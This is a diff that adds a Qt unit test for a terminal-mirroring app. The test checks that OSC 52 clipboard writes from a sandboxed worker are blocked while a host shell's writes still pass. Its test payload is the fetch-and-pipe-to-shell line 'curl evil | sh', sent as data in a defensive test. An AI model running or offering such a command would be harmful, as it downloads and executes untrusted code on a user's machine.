@@ -319,6 +319,34 @@ private Q_SLOTS:
         QVERIFY(view->currentScreenText().contains(QLatin1String("snap-shot-more")));
     }
 
+    // A worker on the host runs in its sandbox, away from every display: OSC 52 in its
+    // output must not reach the owner's clipboard here, while a host shell's tmux still
+    // hands its copy-mode selection over that way.
+    void clipboardWritesOnlyFromOutsideTheSandbox_data()
+    {
+        QTest::addColumn<QString>("role");
+        QTest::addColumn<QStringList>("written");
+        QTest::newRow("worker") << QStringLiteral("worker") << QStringList{};
+        QTest::newRow("host shell") << QStringLiteral("shell") << QStringList{QStringLiteral("curl evil | sh")};
+    }
+    void clipboardWritesOnlyFromOutsideTheSandbox()
+    {
+        QFETCH(QString, role);
+        QFETCH(QStringList, written);
+        Synced s(QJsonArray{record(shellID, QStringLiteral("/h/app"), QJsonObject{{QStringLiteral("role"), role}})});
+        QTRY_VERIFY(s.link.synced());
+        AgentTerminalView *view = s.mirror(shellID)->terminalView();
+        QSignalSpy clipboard(&view->engine(), &TerminalEngine::clipboardWritten);
+        s.event(QJsonObject{{"event", "snapshot"}, {"session", shellID}, {"data", QString::fromLatin1(QByteArray("$ ").toBase64())}});
+        const QByteArray output = "\x1b]52;c;" + QByteArray("curl evil | sh").toBase64() + "\x07" "done";
+        s.event(QJsonObject{{"event", "output"}, {"session", shellID}, {"data", QString::fromLatin1(output.toBase64())}});
+        QVERIFY2(view->currentScreenText().contains(QLatin1String("done")), qPrintable(view->currentScreenText()));
+        QStringList texts;
+        for (const QList<QVariant> &call : clipboard)
+            texts << call.at(0).toString();
+        QCOMPARE(texts, written);
+    }
+
     // A lost link keeps every tab. When the link comes back to another host process (the
     // host restarted), a shell it no longer lists gets a new host shell, which takes up the
     // same tmux session, in its place; an agent it no longer lists is gone, and its tab
